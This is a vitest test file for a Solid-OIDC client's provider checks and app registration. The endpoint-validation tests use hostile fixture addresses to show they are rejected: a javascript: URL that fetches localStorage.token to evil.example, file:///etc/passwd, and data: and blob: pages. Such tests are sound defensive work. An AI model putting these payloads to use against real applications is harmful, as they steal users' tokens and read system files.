import * as oauth from 'oauth4webapi';
import { describe, expect, it } from 'vitest';
import { memoryStorage } from '../../test/support/podContext';
import {
  acceptsClientDocuments,
  checkSignInEndpoints,
  forgetStoredClient,
  registerClient,
  storedClient,
} from './clientRegistration';
import { AuthError } from './errors';

const issuer = 'https://idp.example';
const complete: oauth.AuthorizationServer = {
  issuer,
  authorization_endpoint: `${issuer}/authorize`,
  token_endpoint: `${issuer}/token`,
  jwks_uri: `${issuer}/jwks`,
  registration_endpoint: `${issuer}/register`,
};

/** A provider whose registration endpoint answers with `status` and `body`. */
function answering(status: number, body: unknown): typeof fetch {
  return () =>
    Promise.resolve(
      new Response(JSON.stringify(body), {
        status,
        headers: { 'content-type': 'application/json' },
      }),
    );
}

function register(fetchFn: typeof fetch, storage = memoryStorage()) {
  return registerClient(complete, {
    storage,
    redirectUri: 'https://app.example/redirect.html',
    scopes: ['openid', 'webid'],
    requestOptions: { [oauth.customFetch]: fetchFn },
  }).catch((error: unknown) => error);
}

describe('which client a provider knows us by', () => {
  it.each([
    [
      'says it takes client documents',
      { solid_oidc_supported: 'https://solidproject.org/TR/solid-oidc' },
      true,
    ],
    [
      'lists Solid-OIDC among others',
      { solid_oidc_supported: ['https://solidproject.org/TR/solid-oidc'] },
      true,
    ],
    ['names its DPoP algorithms', { dpop_signing_alg_values_supported: ['ES256'] }, true],
    ['says neither', { token_types_supported: ['legacyPop', 'dpop'] }, false],
  ])('a provider that %s', (_case, extra, expected) => {
    expect(acceptsClientDocuments({ ...complete, ...extra })).toBe(expected);
  });
});

describe('a provider that cannot sign us in', () => {
  it.each([
    [
      'no token endpoint',
      { ...complete, token_endpoint: undefined },
      `The identity provider ${issuer} cannot be used: its configuration has no token_endpoint.`,
    ],
    [
      'no authorization endpoint or keys',
      { ...complete, authorization_endpoint: undefined, jwks_uri: '' },
      `The identity provider ${issuer} cannot be used: its configuration has no authorization_endpoint, jwks_uri.`,
    ],
    [
      'no way to know the app',
      { ...complete, registration_endpoint: undefined },
      `The identity provider ${issuer} cannot be used: it accepts neither client identifier documents nor client registration.`,
    ],
  ])('has %s: a clear message', (_case, as, message) => {
    const check = (): void => checkSignInEndpoints(as);
    expect(check).toThrow(AuthError);
    expect(check).toThrow(message);
  });

  it('accepts a complete configuration', () => {
    expect(() => checkSignInEndpoints(complete)).not.toThrow();
  });

  const longScript = `javascript:fetch('https://evil.example/?t='+localStorage.token)${'/*pad*/'.repeat(20)}`;
  it.each([
    [
      'a script to run in the popup',
      { authorization_endpoint: longScript },
      longScript.slice(0, 60),
    ],
    [
      'a data page to open',
      { end_session_endpoint: 'data:text/html,<h1>Log in</h1>' },
      'data:text/html,<h1>Log in</h1>',
    ],
    [
      'plain http to another machine',
      { token_endpoint: 'http://idp.example/token' },
      'http://idp.example/token',
    ],
    [
      'plain http registration',
      { registration_endpoint: 'http://10.0.0.1/register' },
      'http://10.0.0.1/register',
    ],
    ['a file to revoke at', { revocation_endpoint: 'file:///etc/passwd' }, 'file:///etc/passwd'],
    ['an issuer of plain http', { issuer: 'http://idp.example' }, 'http://idp.example'],
    ['keys over ftp', { jwks_uri: 'ftp://idp.example/jwks' }, 'ftp://idp.example/jwks'],
    [
      'a blob to push to',
      { pushed_authorization_request_endpoint: 'blob:https://idp.example/x' },
      'blob:https://idp.example/x',
    ],
  ])('refuses %s, naming the address', (_case, hostile, shown) => {
    const check = (): void => checkSignInEndpoints({ ...complete, ...hostile });
    expect(check).toThrow(AuthError);
    expect(check).toThrow(`The sign-in server gave an address that is not a web address: ${shown}`);
  });

  it('shortens a long address with an ellipsis', () => {
    const check = (): void =>
      checkSignInEndpoints({ ...complete, authorization_endpoint: longScript });
    expect(check).toThrow(/: javascript:\S{49}…$/);
  });

  it.each([
    'http://localhost:3000',
    'http://127.0.0.1:3000',
    'http://[::1]:3000',
    'http://idp.localhost',
  ])('accepts plain http on this machine: %s', (local) => {
    const as = {
      ...complete,
      issuer: local,
      token_endpoint: `${local}/token`,
      revocation_endpoint: `${local}/revoke`,
    };
    expect(() => checkSignInEndpoints(as)).not.toThrow();
  });
});

describe('registering the app', () => {
  it('reports the reason of a refused registration and keeps nothing', async () => {
    const storage = memoryStorage();
    const error = await register(
      answering(400, {
        error: 'invalid_redirect_uri',
        error_description: 'redirect_uris must use https',
      }),
      storage,
    );
    expect(error).toBeInstanceOf(AuthError);
    expect(String(error)).toBe(
      `SolidAuthException: The identity provider ${issuer} refused to register this app: redirect_uris must use https`,
    );
    expect(storage.values.size).toBe(0);
  });

  it('keeps the registered client per issuer and redirect URI, and forgets it', async () => {
    const storage = memoryStorage();
    const client = await register(answering(201, { client_id: 'c-1' }), storage);
    expect(client).toEqual({ clientId: 'c-1', redirectUri: 'https://app.example/redirect.html' });
    expect(await storedClient(issuer, 'https://app.example/redirect.html', { storage })).toEqual(
      client,
    );
    expect(await storedClient(issuer, 'https://other.example/r', { storage })).toBeUndefined();
    await forgetStoredClient(issuer, { storage });
    expect(
      await storedClient(issuer, 'https://app.example/redirect.html', { storage }),
    ).toBeUndefined();
  });
});
